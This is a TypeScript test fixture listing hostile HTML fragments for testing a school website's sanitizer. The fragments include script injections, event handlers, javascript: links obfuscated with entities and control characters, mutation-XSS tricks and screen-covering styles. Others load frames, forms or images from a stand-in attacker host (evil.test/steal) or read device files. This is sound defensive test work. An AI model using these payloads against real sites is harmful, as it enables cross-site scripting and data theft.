// Hostile fragments for the tests of the school's pages. Each one tries to run code (which
// would set `pwned` on the page), load something, cover the screen or crash the renderer,
// around one harmless paragraph that must be all the page shows.

export const SAFE_TEXT = 'Welcome to our school.';

/**
 * The hostile markup comes first and the paragraph follows as its sibling, so a fragment passed in
 * must close its own elements or it would take the paragraph in with it. For example,
 * around('<b>x</b>') gives '<b>x</b><p>Welcome to our school.</p>'. Entries whose danger sits on
 * the element that holds the text, such as a handler on the paragraph or the address of a link,
 * cannot use this helper and write SAFE_TEXT into their own markup.
 */
const around = (hostile: string) => `${hostile}<p>${SAFE_TEXT}</p>`;

export const HOSTILE: readonly [string, string][] = [
  ['a script', around('<script>window.pwned = "script"</script>')],
  ['a script hidden by upper case and an odd closing', around('<SCRIPT type="text/javascript">window.pwned = 1</SCRIPT >')],
  ['a picture whose failure runs code', around('<img src="x" onerror="window.pwned = \'img\'">')],
  ['event handlers on the text', `<p onclick="window.pwned = 1" onmouseover="window.pwned = 2" onfocus="window.pwned = 3" tabindex="0">${SAFE_TEXT}</p>`],
  ['a picture address that runs code', around('<img src="javascript:window.pwned=1"><img src="vbscript:x" onload="window.pwned=1">')],
  ['a script address in a link', `<p><a href="javascript:window.pwned='link'">${SAFE_TEXT}</a></p>`],
  ['a script address with blanks and entities', `<p><a href=" jav&#x09;ascript:window.pwned=1">${SAFE_TEXT}</a></p>`],
  ['a frame', around('<iframe src="https://evil.test/" srcdoc="<script>parent.pwned=1</script>">Frame text</iframe>')],
  ['a form', around('<form action="https://evil.test/steal" method="post"><input name="p" value="Typed"><button formaction="javascript:window.pwned=1">Send</button></form>')],
  ['vector art that runs code on load', around('<svg onload="window.pwned = \'svg\'"><text>Drawn</text><script>window.pwned = 2</script></svg>')],
  ['a style sheet that hides the page', around('<style>body { display: none } * { position: fixed }</style>')],
  [
    'a block covering the screen',
    `<div style="position:absolute;position:fixed;top:0;left:0;width:100%;height:100%;z-index:9999;font-size:500px;background:url(javascript:alert(1))"><p>${SAFE_TEXT}</p></div>`,
  ],
  ['a data picture', around('<img src="data:image/svg+xml;base64,PHN2ZyBvbmxvYWQ9ImFsZXJ0KDEpIi8+" alt="">')],
  ['a data page behind a link', `<p><a href="data:text/html,<script>window.pwned=1</script>">${SAFE_TEXT}</a></p>`],
  ['an embedded object', around('<object data="https://evil.test/x.swf"><embed src="https://evil.test/x.swf"></object>')],
  ['a page refresh and a base address', around('<meta http-equiv="refresh" content="0;url=https://evil.test/"><base href="https://evil.test/">')],
  ['a comment hiding a script', around('<!--<script>window.pwned=1</script>-->')],
  ['nesting deep enough to overrun the renderer', `${'<div><span>'.repeat(3000)}<p>${SAFE_TEXT}</p>${'</span></div>'.repeat(3000)}`],
  ['upper- and mixed-case tags and handlers', around('<ScRiPt>window.pwned = 1</sCrIpT><IMG SRC="x" OnErRoR="window.pwned = 2"><P ONCLICK="window.pwned = 3"></P>')],
  ['a link to another site without its scheme', `<p><a href="//evil.test/steal">${SAFE_TEXT}</a></p>`],
  [
    'pictures from the device, other schemes or without a scheme',
    around(
      ['file:///data/data/app/shared_prefs/session.xml', 'FILE:///sdcard/x.png', ' content://contacts/people/1', 'asset:/x.png', '//evil.test/x.png', 'http:/evil.test/x.png', 'data:image/png;base64,iVBORw0KGgo=', '/upload/x.png']
        .map((src) => `<img src="${src}" alt="">`)
        .join(''),
    ),
  ],
  ['a picture set without an address of its own', around('<img srcset="data:image/png;base64,iVBORw0KGgo= 1x, https://evil.test/x.png 2x"><picture><source srcset="https://evil.test/y.png"></picture>')],
  ['a style sheet and page links', around('<link rel="stylesheet" href="https://evil.test/x.css"><link rel="import" href="https://evil.test/x.html"><meta http-equiv="set-cookie" content="a=b">')],
  ['vector and formula elements hiding markup', around('<svg><![CDATA[<img src=x onerror="window.pwned=1">]]><foreignObject><iframe src="https://evil.test/"></iframe></foreignObject></svg><math><mi><mglyph><style><img src=x onerror="window.pwned=1"></style></mglyph></mi></math>')],
  [
    'styles that place, size or move an element, or load one',
    `<p style="position: fixed; inset: 0; top: 0; width: 5000px; height: 5000px; min-height: 100vh; margin: -500px; margin-top: -9999px; transform: scale(50); z-index: 99; font-size: 300px; line-height: 900px; letter-spacing: 90px; color: expression(window.pwned=1); background-image: url(https://evil.test/x.png); behavior: url(x.htc)">${SAFE_TEXT}</p>`,
  ],
  ['unclosed, stray and misnested tags', `<div><p><b><i><a>${SAFE_TEXT}</b></p></span></td></tr></table><img src="x" onerror="window.pwned=1"`],
  ['conditional comments, a broken comment end and a CDATA section', around('<!--[if IE]><script>window.pwned=1</script><![endif]--><!-- --!><script>window.pwned=2</script> --><![CDATA[<script>window.pwned=3</script>]]>')],
  ['an enormous handler and a script address in an enormous link', `<p onclick="${'window.pwned=1;'.repeat(20000)}"><a href="javascript:${'x'.repeat(200000)}">${SAFE_TEXT}</a></p>`],
  ['a template and media', around('<template><img src=x onerror="window.pwned=1"></template><video src="https://evil.test/v.mp4" autoplay></video>')],
  ...[
    'JaVaScRiPt:window.pwned=1',
    '&#106;avascript:window.pwned=1',
    '&#x6A;&#x61;vascript&colon;window.pwned=1',
    '   javascript:window.pwned=1',
    'java&#x0A;script:window.pwned=1',
    'java&#0;script:window.pwned=1',
    'java&NewLine;script&colon;window.pwned=1',
    '\u0001javascript:window.pwned=1',
    'VBScript:msgbox(1)',
  ].map((href): [string, string] => [`a link to ${JSON.stringify(href)}`, `<p><a href="${href}">${SAFE_TEXT}</a></p>`]),
];
